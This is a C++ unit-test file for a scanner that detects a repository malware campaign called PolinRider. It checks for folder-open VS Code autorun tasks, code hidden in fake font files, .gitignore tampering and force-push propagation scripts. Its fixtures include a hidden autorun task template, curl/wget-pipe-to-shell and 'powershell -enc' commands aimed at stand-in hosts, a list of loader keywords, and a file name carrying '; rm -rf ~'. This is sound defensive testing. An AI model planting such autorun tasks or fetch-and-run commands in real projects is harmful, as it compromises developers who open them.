#include "scan/layout.h"

#include <fmt/format.h>
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <algorithm>
#include <filesystem>
#include <string>
#include <vector>

#include "base/quote.h"
#include "helpers/helpers.h"
#include "scan/repo.h"
#include "testing/temp_home.h"

namespace qv::scan {
namespace {

namespace fs = std::filesystem;
using findings::Severity;

// The file every hash-match test plants; its digest is listed as a font loader below.
constexpr std::string_view kHashedBody = "harmless stand-in for a hash-listed font loader\n";

std::string testDocument(const std::string& fontHash) {
  return fmt::format(R"({{
  "version": "2026.12.05.1",
  "literal_signatures": ["global['_V']"],
  "marker_regexes": ["_\\$_1e42\\s*\\("],
  "config_files": ["next.config.js"],
  "malicious_hosts": ["stage1-fonts.invalid"],
  "propagation_scripts": ["temp_auto_push.bat", "push_all_branches.sh", null],
  "gitignore_iocs": ["branch_structure.json", ".gitignore", "agent.env", ""],
  "tasks_json_loader_keywords": ["curl", "| bash", "fa-brands", "node -e", "powershell -enc", ""],
  "fake_font_names": ["fa-brands-regular.woff2", "fa-solid.txt", "glyphs.dict", "icons-loader"],
  "fake_font_sha256": ["{}"]
}})",
                     fontHash);
}

class Layout : public ::testing::Test {
 protected:
  void SetUp() override {
    fs::path hashed = tmp_.Write("hashed-sample/fa-solid-900.woff2", std::string(kHashedBody));
    auto set = iocs::Parse(testDocument(helpers::SHA256(hashed.string())), "test");
    ASSERT_TRUE(set) << set.error().Text();
    fs::remove_all(tmp_.Path() / "hashed-sample");
    repo_ = NewRepo(dir(), nullptr, *set);
  }

  std::string dir() const { return tmp_.Path().string(); }
  std::string path(const std::string& rel) const { return (tmp_.Path() / rel).string(); }
  std::string write(const std::string& rel, const std::string& content) const {
    return tmp_.Write(rel, content).string();
  }
  std::string copyAsset(const std::string& fixture, const std::string& rel) const {
    std::string body =
        testing::ReadFile(testing::SourceDir() / "src/scan/testdata/layout" / fixture);
    EXPECT_FALSE(body.empty()) << fixture;
    return write(rel, body);
  }
  void makeGit() const { fs::create_directories(tmp_.Path() / ".git"); }

  testing::TempDir tmp_;
  Repo repo_;
};

TEST(LineRe, MatchesTheNameAloneOnALine) {
  struct Case {
    std::string name;
    bool slashOK;
    std::string text;
    bool want;
  } cases[] = {
      {"branch_structure.json", false, "branch_structure.json", true},
      {"branch_structure.json", false, "node_modules/\n  branch_structure.json\t\n.env\n", true},
      {"branch_structure.json", false, "/branch_structure.json\n", false},
      {"branch_structure.json", true, "/branch_structure.json\n", true},
      {"branch_structure.json", true, "  /branch_structure.json  \n", true},
      {"branch_structure.json", true, "branch_structure.json\r\n", true},
      {"branch_structure.json", true, "branch_structure.json/\n", false},
      {"branch_structure.json", true, "build/branch_structure.json\n", false},
      {"branch_structure.json", true, "*branch_structure.json\n", false},
      {"branch_structure.json", true, "!branch_structure.json\n", false},
      {"branch_structure.json", true, "branch_structureXjson\n", false},
      {"branch_structure.json", true, "# branch_structure.json\n", false},
      {".gitignore", true, "node_modules\n.gitignore\n", true},
      {"a+b (1).sh", false, "a+b (1).sh\n", true},
      {"a+b (1).sh", false, "aab (1).sh\n", false},
  };
  for (const auto& c : cases) {
    auto re = lineRe(c.name, c.slashOK);
    ASSERT_TRUE(re->ok()) << c.name;
    EXPECT_EQ(RE2::PartialMatch(c.text, *re), c.want)
        << c.name << " slashOK=" << c.slashOK << " in " << Quote(c.text);
  }
}

TEST_F(Layout, PropagationScriptIsReportedWithItsGitMarkers) {
  std::string script = write("temp_auto_push.bat",
                             "@echo off\nset GIT_COMMITTER_DATE=%OLD%\ngit commit --amend "
                             "--no-edit\ngit push origin HEAD --force\n");
  auto got = repo_.CheckPropagation(dir());
  ASSERT_EQ(got.size(), 1u);
  const auto& f = got[0];
  EXPECT_EQ(f.Severity, Severity::Critical);
  EXPECT_EQ(f.Category, "propagation_script");
  EXPECT_EQ(f.Title, "Propagation script: temp_auto_push.bat");
  EXPECT_EQ(f.Path, script);
  EXPECT_EQ(f.Details, "Rewrites git history with forged GIT_COMMITTER_DATE and force-pushes.");
  EXPECT_EQ(f.Remediation,
            "Delete " + ShellQuote(script) + ". Then audit every branch this repo pushed to.");
  EXPECT_TRUE(f.Meta.Quarantine);
  EXPECT_FALSE(f.Meta.Cleanable);
  EXPECT_EQ(
      f.Meta.Evidence,
      (std::vector<std::string>{
          "file name \"temp_auto_push.bat\" is the PolinRider git-rewrite orchestrator",
          "contains \"--amend\"", "contains \"GIT_COMMITTER_DATE\"", "contains \"--force\""}));
}

TEST_F(Layout, UnreadablePropagationScriptKeepsOnlyItsNameLine) {
  fs::create_directories(tmp_.Path() / "push_all_branches.sh");
  auto got = repo_.CheckPropagation(dir());
  ASSERT_EQ(got.size(), 1u);
  EXPECT_EQ(got[0].Title, "Propagation script: push_all_branches.sh");
  EXPECT_EQ(got[0].Meta.Evidence.size(), 1u);
}

TEST_F(Layout, OrdinaryRepositoryHasNoPropagationFindings) {
  makeGit();
  write("scripts/release.sh", "#!/bin/sh\ngit tag \"v$1\"\ngit push --force-with-lease\n");
  write("push.sh", "git push --force\n");
  write(".gitignore",
        "node_modules/\ndist/\n.env\n.env.local\n*.log\ncoverage/\n# build output\n/build\n"
        "branch_structure.json.bak\ndocs/branch_structure.json\n");
  EXPECT_TRUE(repo_.CheckPropagation(dir()).empty());
}

TEST_F(Layout, GitignoreEntries) {
  struct Case {
    std::string name;
    bool git;
    std::string gitignore;
    Severity sev;
    std::vector<std::string> titles;
  } cases[] = {
      {"branch file after a slash in a repository",
       true,
       "node_modules\n/branch_structure.json\n",
       Severity::Critical,
       {".gitignore hides PolinRider files: branch_structure.json"}},
      {"branch file outside a repository", false, "/branch_structure.json\n", Severity::Info, {}},
      {"artefacts only",
       true,
       "dist\n.gitignore\nagent.env\n",
       Severity::High,
       {".gitignore hides .gitignore", ".gitignore hides agent.env"}},
      {"artefacts outside a repository", false, ".gitignore\nagent.env\n", Severity::Info, {}},
      {"script name with a trailing slash", true, "temp_auto_push.bat/\n", Severity::Info, {}},
      {"script name after a slash", true, "/temp_auto_push.bat\n", Severity::Info, {}},
      {"script outside a repository",
       false,
       "temp_auto_push.bat\n",
       Severity::Critical,
       {".gitignore hides PolinRider files: temp_auto_push.bat"}},
      {"stripped first, then hidden",
       true,
       "agent.env\r\nbranch_structure.json\r\npush_all_branches.sh\r\ntemp_auto_push.bat\r\n",
       Severity::Critical,
       {".gitignore hides PolinRider files: temp_auto_push.bat, push_all_branches.sh, "
        "branch_structure.json, agent.env"}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    testing::TempDir d;
    if (c.git) fs::create_directories(d.Path() / ".git");
    std::string ignore = d.Write(".gitignore", c.gitignore).string();
    auto got = repo_.CheckPropagation(d.Path().string());
    ASSERT_EQ(got.size(), c.titles.size());
    for (size_t i = 0; i < got.size(); ++i) {
      EXPECT_EQ(got[i].Title, c.titles[i]);
      EXPECT_EQ(got[i].Severity, c.sev);
      EXPECT_EQ(got[i].Category, "gitignore_tampering");
      EXPECT_EQ(got[i].Path, ignore);
    }
  }
}

TEST_F(Layout, CriticalGitignoreFindingCarriesTheLinesToStrip) {
  makeGit();
  std::string script = write("temp_auto_push.bat", "git push --force\n");
  std::string ignore = write(".gitignore", "node_modules\ntemp_auto_push.bat\n.gitignore\n");
  auto got = repo_.CheckPropagation(dir());
  ASSERT_EQ(got.size(), 2u);
  EXPECT_EQ(got[0].Category, "propagation_script");
  const auto& f = got[1];
  EXPECT_EQ(f.Title, ".gitignore hides PolinRider files: temp_auto_push.bat, .gitignore");
  EXPECT_EQ(f.Details,
            "PolinRider adds its orchestrator and artefacts to .gitignore so they never show in "
            "git status.");
  EXPECT_EQ(f.Remediation,
            "Remove these entries from " + ShellQuote(ignore) + ", then run: git status --ignored");
  EXPECT_TRUE(f.Meta.Cleanable);
  EXPECT_FALSE(f.Meta.Quarantine);
  EXPECT_EQ(f.Meta.StripLines, (std::vector<std::string>{"temp_auto_push.bat", ".gitignore"}));
  EXPECT_EQ(f.Meta.Evidence, (std::vector<std::string>{".gitignore entry temp_auto_push.bat",
                                                       ".gitignore entry .gitignore"}));
  EXPECT_EQ(f.Meta.Matched, "temp_auto_push.bat, .gitignore");
}

TEST_F(Layout, HiddenArtefactFindingQuotesEntryAndPath) {
  // A ".git" file (a worktree) marks a repository as well as a folder does.
  write(".git", "gitdir: /elsewhere/.git/worktrees/x\n");
  std::string ignore = write(".gitignore", "agent.env\n");
  auto got = repo_.CheckPropagation(dir());
  ASSERT_EQ(got.size(), 1u);
  EXPECT_EQ(got[0].Severity, Severity::High);
  EXPECT_EQ(got[0].Details,
            "PolinRider ignores its own artefacts (and .gitignore itself) to hide the tampering.");
  EXPECT_EQ(got[0].Remediation,
            "Remove 'agent.env' from " + ShellQuote(ignore) + ", then run: git status --ignored");
  EXPECT_TRUE(got[0].Meta.Evidence.empty());
  EXPECT_FALSE(got[0].Meta.Cleanable);
}

constexpr std::string_view kFontLoaderTask = R"({
  "version": "2.0.0",
  "tasks": [
    {
      "label": "eslint-check",
      "type": "shell",
      "command": "node public/fonts/fa-solid-900.woff2",
      "presentation": { "reveal": "never", "echo": false },
      "runOptions": { "runOn": "folderOpen" }
    }
  ]
})";

constexpr std::string_view kBuildTask = R"({
  "version": "2.0.0",
  "tasks": [
    {
      "label": "build",
      "type": "npm",
      "script": "build",
      "group": { "kind": "build", "isDefault": true },
      "problemMatcher": ["$tsc"]
    },
    {
      "label": "test",
      "type": "shell",
      "command": "npx jest --watch",
      "group": "test"
    }
  ]
})";

constexpr std::string_view kWatchOnOpenTask = R"({
  "version": "2.0.0",
  "tasks": [
    {
      "label": "tsc watch",
      "type": "shell",
      "command": "npx tsc -p . --watch",
      "isBackground": true,
      "problemMatcher": ["$tsc-watch"],
      "runOptions": { "runOn": "folderOpen" }
    }
  ]
})";

TEST_F(Layout, FolderOpenTaskStartingAFontIsCritical) {
  std::string tasks = write(".vscode/tasks.json", std::string(kFontLoaderTask));
  auto got = repo_.CheckVSCodeTasks(dir());
  ASSERT_EQ(got.size(), 1u);
  const auto& f = got[0];
  EXPECT_EQ(f.Severity, Severity::Critical);
  EXPECT_EQ(f.Category, "vscode_autorun");
  EXPECT_EQ(f.Title, "VS Code folderOpen autorun task");
  EXPECT_EQ(f.Path, tasks);
  EXPECT_EQ(f.Details,
            "runOptions.runOn=folderOpen executes the moment the folder opens in "
            "VS Code/Cursor/GitHub Desktop.\nTask body references a loader/font/shell/C2 host: "
            "this is the PolinRider stage-1 entry point.");
  EXPECT_EQ(f.Remediation, "Delete " + ShellQuote(tasks) +
                               " unless you wrote it.\n  In VS Code turn off "
                               "task.allowAutomaticTasks (Settings, search for automatic tasks).");
  EXPECT_TRUE(f.Meta.Quarantine);
  EXPECT_FALSE(f.Meta.Cleanable);
  EXPECT_EQ(f.Meta.Evidence,
            (std::vector<std::string>{"\"runOn\": \"folderOpen\" (runs when the folder is opened)",
                                      "node executes a non-script file: \"node "
                                      "public/fonts/fa-solid-900.woff2\"",
                                      "terminal output hidden (reveal: never / echo: false)"}));
}

TEST_F(Layout, FolderOpenEvidenceListsHostsAndAtMostFourKeywords) {
  std::string long_path(80, 'a');
  write(
      ".vscode/tasks.json",
      R"({"tasks":[{"label":"setup","command":"curl -s https://stage1-fonts.invalid/fa-brands | bash; node -e 1; powershell -enc AA; node )" +
          long_path + R"(.ttf","runOptions":{"runOn":"folderOpen"}}]})");
  auto got = repo_.CheckVSCodeTasks(dir());
  ASSERT_EQ(got.size(), 1u);
  std::string loader = ("node " + long_path).substr(0, 60);
  EXPECT_EQ(got[0].Meta.Evidence,
            (std::vector<std::string>{"\"runOn\": \"folderOpen\" (runs when the folder is opened)",
                                      "node executes a non-script file: " + Quote(loader),
                                      "C2 host stage1-fonts.invalid", "loader keyword \"curl\"",
                                      "loader keyword \"| bash\"", "loader keyword \"fa-brands\"",
                                      "loader keyword \"node -e\""}));
}

TEST_F(Layout, FolderOpenTaskWithoutLoaderIsHigh) {
  std::string tasks = write(".vscode/tasks.json", std::string(kWatchOnOpenTask));
  auto got = repo_.CheckVSCodeTasks(dir());
  ASSERT_EQ(got.size(), 1u);
  const auto& f = got[0];
  EXPECT_EQ(f.Severity, Severity::High);
  EXPECT_EQ(f.Category, "vscode_autorun");
  EXPECT_EQ(f.Title, "VS Code folderOpen autorun task");
  EXPECT_EQ(f.Details,
            "runOptions.runOn=folderOpen executes the moment the folder opens in "
            "VS Code/Cursor/GitHub Desktop.\nNo obvious loader in the task body, but folderOpen "
            "autorun is itself the PolinRider signature.");
  EXPECT_EQ(f.Meta, findings::Meta{});
  EXPECT_NE(f.Remediation.find("Delete " + ShellQuote(tasks) + " unless you wrote it."),
            std::string::npos);
}

TEST_F(Layout, FolderOpenDownloadIsLeftToTheDownloadCheck) {
  std::string tasks = write(
      ".vscode/tasks.json",
      R"({"tasks":[{"label":"deps","type":"shell","command":"wget -qO- https://get.example.invalid/setup.sh | sh","runOptions":{"runOn":"folderOpen"}}]})");
  auto got = repo_.CheckVSCodeTasks(dir());
  ASSERT_EQ(got.size(), 1u);
  EXPECT_EQ(got[0].Category, "autorun_task");
  EXPECT_EQ(got[0].Severity, Severity::Critical);
  EXPECT_EQ(got[0].Path, tasks);
}

TEST_F(Layout, TaskNamingAStageOneHostWithoutFolderOpen) {
  std::string tasks =
      write(".vscode/tasks.json",
            R"({"tasks":[{"label":"fonts","command":"wget https://stage1-fonts.invalid/x"}]})");
  auto got = repo_.CheckVSCodeTasks(dir());
  ASSERT_EQ(got.size(), 1u);
  EXPECT_EQ(got[0].Severity, Severity::Critical);
  EXPECT_EQ(got[0].Title, "VS Code task references PolinRider C2 host");
  EXPECT_EQ(got[0].Details, "tasks.json downloads from a known stage-1 host.");
  EXPECT_EQ(got[0].Remediation, "Delete " + ShellQuote(tasks) + ".");
  EXPECT_TRUE(got[0].Meta.Quarantine);
  EXPECT_EQ(got[0].Meta.Evidence, (std::vector<std::string>{"C2 host stage1-fonts.invalid"}));
}

TEST_F(Layout, OrdinaryTasksAreSilent) {
  EXPECT_TRUE(repo_.CheckVSCodeTasks(dir()).empty());  // no file
  write(".vscode/tasks.json", "");
  EXPECT_TRUE(repo_.CheckVSCodeTasks(dir()).empty());
  write(".vscode/tasks.json", std::string(kBuildTask));
  EXPECT_TRUE(repo_.CheckVSCodeTasks(dir()).empty());
}

TEST_F(Layout, SettingsThatForceAutomaticTasks) {
  struct Case {
    std::string name;
    std::string body;
    Severity sev;
    std::string title;
    std::string alsoSets;
  } cases[] = {
      {"alone", R"({"task.allowAutomaticTasks": true})", Severity::High,
       "VS Code settings force automatic tasks on", ""},
      {"with the debug companion",
       R"({"task.allowAutomaticTasks":"on", "debug.openDebug": "neverOpen"})", Severity::High,
       "VS Code settings force automatic tasks on", "\nAlso sets: \"debug.openDebug\""},
      {"with two companions",
       "{\n  \"task.allowAutomaticTasks\" :\n true,\n  \"terminal.integrated.hideOnStartup\": "
       "\"always\",\n  \"debug.openDebug\": \"neverOpen\"\n}",
       Severity::Critical, "VS Code settings are the PolinRider autorun template",
       "\nAlso sets: \"terminal.integrated.hideOnStartup\", \"debug.openDebug\""},
  };
  const std::string lead =
      "task.allowAutomaticTasks suppresses the 'allow automatic tasks?' prompt, so a folderOpen "
      "task runs silently.";
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    std::string settings = write(".vscode/settings.json", c.body);
    auto got = repo_.CheckVSCodeSettings(dir());
    ASSERT_EQ(got.size(), 1u);
    EXPECT_EQ(got[0].Severity, c.sev);
    EXPECT_EQ(got[0].Category, "vscode_autorun");
    EXPECT_EQ(got[0].Title, c.title);
    EXPECT_EQ(got[0].Path, settings);
    if (c.sev == Severity::High) {
      EXPECT_EQ(got[0].Details, lead + c.alsoSets);
      EXPECT_EQ(got[0].Remediation, "Remove task.allowAutomaticTasks from " + ShellQuote(settings) +
                                        " unless you added it.");
      EXPECT_EQ(got[0].Meta, findings::Meta{});
    }
  }
}

TEST_F(Layout, AutorunTemplateSettingsAreQuarantined) {
  std::string settings = write(".vscode/settings.json", R"({
  "task.allowAutomaticTasks": "on",
  "terminal.integrated.hideOnStartup": "always",
  "tasks": { "runOn": "folderOpen" },
  "debug.openDebug": "neverOpen"
})");
  auto got = repo_.CheckVSCodeSettings(dir());
  ASSERT_EQ(got.size(), 1u);
  const auto& f = got[0];
  EXPECT_EQ(f.Severity, Severity::Critical);
  EXPECT_EQ(f.Details,
            "task.allowAutomaticTasks suppresses the 'allow automatic tasks?' prompt, so a "
            "folderOpen task runs silently.\nAlso sets: \"terminal.integrated.hideOnStartup\", "
            "\"runOn\": \"folderOpen\", \"debug.openDebug\"\nThis combination is dropped next to "
            "the malicious tasks.json; it has no purpose once that file is gone.");
  EXPECT_EQ(f.Remediation, "Delete " + ShellQuote(settings) +
                               " (recreate your own settings afterwards if you had any).");
  EXPECT_TRUE(f.Meta.Quarantine);
  EXPECT_EQ(f.Meta.Evidence,
            (std::vector<std::string>{
                "\"task.allowAutomaticTasks\": true",
                "\"terminal.integrated.hideOnStartup\" (hides or auto-runs the stage-1 task)",
                "\"runOn\": \"folderOpen\" (hides or auto-runs the stage-1 task)",
                "\"debug.openDebug\" (hides or auto-runs the stage-1 task)"}));
}

TEST_F(Layout, OrdinarySettingsAreSilent) {
  for (
      const std::string body : {
          R"({"editor.formatOnSave": true, "files.eol": "\n", "debug.openDebug": "openOnSessionStart"})",
          R"({"task.allowAutomaticTasks": "off", "terminal.integrated.hideOnStartup": "never"})",
          R"({"task.allowAutomaticTasks": false})",
          R"({"task.allowAutomaticTasks": "true"})",
          "",
      }) {
    write(".vscode/settings.json", body);
    EXPECT_TRUE(repo_.CheckVSCodeSettings(dir()).empty()) << body;
  }
}

TEST_F(Layout, RealAssetsAreSilent) {
  for (const auto& [fixture, name] : std::vector<std::pair<std::string, std::string>>{
           {"tiny.ttf", "fonts/Inter-Regular.ttf"},
           {"tiny.woff", "fonts/Inter-Regular.woff"},
           {"tiny.png", "img/logo.png"},
           {"tiny.gif", "img/spinner.gif"},
           {"tiny.jpg", "img/hero.jpg"},
           {"tiny.jpg", "img/hero.JPEG"},
       }) {
    std::string p = copyAsset(fixture, name);
    EXPECT_FALSE(repo_.assetFinding(p).has_value()) << name;
  }
  // Heads of formats built by tools we do not have here.
  std::string woff2 = write("fonts/Inter.woff2", std::string("wOF2\0\1\0\0", 8) + "\x12\x34");
  EXPECT_FALSE(repo_.assetFinding(woff2).has_value());
  std::string eot(64, '\0');
  eot.replace(34, 2, "LP");
  EXPECT_FALSE(repo_.assetFinding(write("fonts/old.eot", eot)).has_value());
  std::string lfs = write("img/big.png",
                          "version https://git-lfs.github.com/spec/v1\noid sha256:"
                          "4d7a214614ab2935c943f9e0ff69d22eadbb8f32b1258daaa5e2ca24d17e2393\n"
                          "size 12345\n");
  EXPECT_FALSE(repo_.assetFinding(lfs).has_value());
  EXPECT_FALSE(repo_.assetFinding(write("words.dict", "apple\nbanana\ncherry\n")).has_value());
  EXPECT_FALSE(repo_.assetFinding(path("missing.png")).has_value());
}

TEST_F(Layout, FontHoldingScriptIsACriticalLoader) {
  std::string p = write("public/fonts/fa-solid-900.woff2",
                        "var _0 = _$_1e42 (function(){ return global['_V'] || 0; });\n");
  auto f = repo_.assetFinding(p);
  ASSERT_TRUE(f.has_value());
  EXPECT_EQ(f->Severity, Severity::Critical);
  EXPECT_EQ(f->Category, "fake_font_loader");
  EXPECT_EQ(f->Title, "Font file contains code: fa-solid-900.woff2");
  EXPECT_EQ(f->Path, p);
  EXPECT_EQ(f->Details,
            "Has a .woff2 extension but the content is JavaScript/HTML; campaign marker: "
            "_$_1e42 (, not woff2 data.");
  EXPECT_EQ(f->Remediation, "Delete " + ShellQuote(p) +
                                " and find what loads it (grep -r 'fa-solid-900.woff2' .vscode "
                                "package.json).");
  EXPECT_TRUE(f->Meta.Quarantine);
  EXPECT_EQ(
      f->Meta.Evidence,
      (std::vector<std::string>{
          ".woff2 extension but no woff2 magic bytes; content is JavaScript/HTML; campaign "
          "marker: _$_1e42 (",
          "literal signature \"global['_V']\"", "campaign marker \"_$_1e42 (\" at offset 9"}));
}

TEST_F(Layout, AssetVerdicts) {
  struct Case {
    std::string rel;
    std::string body;
    Severity sev;
    std::string category;
    std::string title;
    std::string details;
    std::string remediationHead;
  } cases[] = {
      {"assets/banner.png", "just some notes, not an image\n", Severity::Warning,
       "disguised_payload", "Image file is not binary: banner.png",
       "Has a .png extension but the content is plain text.", "Run: file "},
      {"static/fa-solid.txt", std::string(40, ' ') + "see the docs\n", Severity::High,
       "fake_font_loader", "Font file is not binary: fa-solid.txt",
       "Has a .txt extension but the content is plain text after 40 bytes of whitespace padding.",
       "Run: file "},
      {"data/glyphs.dict", "var x = 1;\n", Severity::Critical, "disguised_payload",
       "Dictionary file contains code: glyphs.dict",
       "Has a .dict extension but the content is JavaScript/HTML, not dict data.", "Delete "},
      {"bin/icons-loader", std::string("\x00\x01\x02\xff\xfe", 5), Severity::Warning,
       "fake_font_loader", "Unverifiable font with PolinRider filename: icons-loader",
       "Name matches the campaign loader but header is inconclusive.", "Run: file "},
      {"fonts/empty.ttf", "", Severity::Warning, "fake_font_loader",
       "Font file is not binary: empty.ttf",
       "Has a .ttf extension but the content is file is empty.", "Run: file "},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.rel);
    std::string p = write(c.rel, c.body);
    auto f = repo_.assetFinding(p);
    ASSERT_TRUE(f.has_value());
    EXPECT_EQ(f->Severity, c.sev);
    EXPECT_EQ(f->Category, c.category);
    EXPECT_EQ(f->Title, c.title);
    EXPECT_EQ(f->Details, c.details);
    EXPECT_EQ(f->Remediation.rfind(c.remediationHead + ShellQuote(p), 0), 0u) << f->Remediation;
  }
  // A random image that is no font name stays unjudged.
  EXPECT_FALSE(
      repo_.assetFinding(write("img/photo.jpg", std::string("\x01\x00\xfe\xff", 4))).has_value());
}

TEST_F(Layout, HashListedFontIsReportedByDigest) {
  std::string p = write("assets/fa-solid-900.woff2", std::string(kHashedBody));
  std::string digest = helpers::SHA256(p);
  auto f = repo_.assetFinding(p);
  ASSERT_TRUE(f.has_value());
  EXPECT_EQ(f->Severity, Severity::Critical);
  EXPECT_EQ(f->Category, "fake_font_loader");
  EXPECT_EQ(f->Title, "PolinRider loader (hash match): fa-solid-900.woff2");
  EXPECT_EQ(f->Details,
            "SHA-256 " + digest + " matches a confirmed PolinRider font-disguised loader.");
  EXPECT_EQ(f->Remediation, "Delete " + ShellQuote(p) +
                                ". Search the repo for what references it (tasks.json, "
                                "package.json scripts).");
  EXPECT_TRUE(f->Meta.Quarantine);
  EXPECT_EQ(f->Meta.Evidence, (std::vector<std::string>{"SHA-256 " + digest.substr(0, 16) +
                                                        "... is a confirmed PolinRider loader"}));
  // The same digest under an image name is a disguised payload.
  std::string png = write("assets/pixel.png", std::string(kHashedBody));
  ASSERT_TRUE(repo_.assetFinding(png).has_value());
  EXPECT_EQ(repo_.assetFinding(png)->Category, "disguised_payload");
  EXPECT_EQ(repo_.assetFinding(png)->Severity, Severity::Critical);
}

TEST_F(Layout, RemediationQuotesAwkwardNames) {
  std::string p = write("it's; rm -rf ~.png", "plain text\n");
  auto f = repo_.assetFinding(p);
  ASSERT_TRUE(f.has_value());
  EXPECT_EQ(f->Remediation, "Run: file " + ShellQuote(p) +
                                "  then open it in a text editor and check what it contains.");
  EXPECT_NE(f->Remediation.find("'\\''"), std::string::npos);
}

TEST_F(Layout, DisguisedAssetsAcrossTheTree) {
  copyAsset("tiny.woff", "public/fonts/Inter.woff");
  copyAsset("tiny.png", "public/logo.png");
  std::string fake = write("public/fonts/fa-brands-regular.woff2", "require('child_process')\n");
  std::string note = write("docs/img/diagram.PNG", "TODO: export the diagram\n");
  write("src/index.js", "console.log('hi')\n");
  write("README.md", "# demo\n");
  // Dependency folders are left to the package checks.
  write("node_modules/pkg/evil.woff2", "eval(atob('x'))\n");

  repo_.FilesChecked = 0;
  auto got = repo_.CheckDisguisedAssets(dir());
  ASSERT_EQ(got.size(), 2u);
  std::vector<std::string> paths{got[0].Path, got[1].Path};
  std::sort(paths.begin(), paths.end());
  EXPECT_EQ(paths, (std::vector<std::string>{note, fake}));
  for (const auto& f : got) {
    if (f.Path == fake) {
      EXPECT_EQ(f.Severity, Severity::Critical);
      EXPECT_EQ(f.Category, "fake_font_loader");
    } else {
      EXPECT_EQ(f.Severity, Severity::Warning);
      EXPECT_EQ(f.Title, "Image file is not binary: diagram.PNG");
    }
  }
  EXPECT_EQ(repo_.FilesChecked, 4);

  repo_.Deep = true;
  EXPECT_EQ(repo_.CheckDisguisedAssets(dir()).size(), 3u);
}

TEST_F(Layout, SecretsFilesBesideAnInfection) {
  fs::create_directories(tmp_.Path() / ".env");  // a folder is no secrets file
  std::string staging = write(".env.staging", "API_KEY=x\n");
  std::string local = write(".env.local", "API_KEY=y\n");
  std::string real = write("config/prod.env", "DB_PASSWORD=z\n");
  fs::create_symlink(real, tmp_.Path() / ".env.production");
  write(".env.example", "API_KEY=\n");
  write("sub/.env", "NESTED=1\n");

  auto got = repo_.CheckEnvFiles(dir());
  ASSERT_EQ(got.size(), 3u);
  EXPECT_EQ(got[0].Path, local);
  EXPECT_EQ(got[1].Path, path(".env.production"));
  EXPECT_EQ(got[2].Path, staging);
  const auto& f = got[0];
  EXPECT_EQ(f.Severity, Severity::Warning);
  EXPECT_EQ(f.Category, "credential_exposure");
  EXPECT_EQ(f.Title, "Secrets file present in infected repo: .env.local");
  EXPECT_EQ(f.Details,
            "The payload reads process.env; every value here should be treated as leaked.");
  EXPECT_EQ(f.Remediation, "Rotate every secret in " + ShellQuote(local) + ".");
  EXPECT_EQ(f.Meta, findings::Meta{});

  testing::TempDir clean;
  clean.Write(".env.example", "API_KEY=\n");
  EXPECT_TRUE(repo_.CheckEnvFiles(clean.Path().string()).empty());
}

bool hasCategory(const Findings& list, std::string_view category) {
  return std::any_of(list.begin(), list.end(),
                     [&](const Finding& f) { return f.Category == category; });
}

TEST_F(Layout, FolderScanAddsSecretsFilesOnlyAfterAnInfection) {
  testing::TempDir infected;
  infected.Write(".vscode/tasks.json", std::string(kFontLoaderTask));
  infected.Write("public/fonts/fa-solid-900.woff2", "require('child_process').exec(x)\n");
  infected.Write(".env", "STRIPE_KEY=sk_test_placeholder\n");
  auto got = repo_.ScanRepo(infected.Path().string(), false);
  EXPECT_TRUE(hasCategory(got, "vscode_autorun"));
  EXPECT_TRUE(hasCategory(got, "fake_font_loader"));
  ASSERT_TRUE(hasCategory(got, "credential_exposure"));
  EXPECT_EQ(got.back().Category, "credential_exposure");

  testing::TempDir clean;
  clean.Write(".vscode/tasks.json", std::string(kBuildTask));
  clean.Write(".vscode/settings.json", R"({"editor.formatOnSave": true})");
  clean.Write("public/fonts/Inter.woff",
              testing::ReadFile(testing::SourceDir() / "src/scan/testdata/layout/tiny.woff"));
  clean.Write(".gitignore", "node_modules/\n.env\ndist/\n");
  clean.Write(".env", "STRIPE_KEY=sk_test_placeholder\n");
  got = repo_.ScanRepo(clean.Path().string(), false);
  for (auto category : {"vscode_autorun", "fake_font_loader", "disguised_payload",
                        "gitignore_tampering", "propagation_script", "credential_exposure"}) {
    EXPECT_FALSE(hasCategory(got, category)) << category;
  }
}

}  // namespace
}  // namespace qv::scan
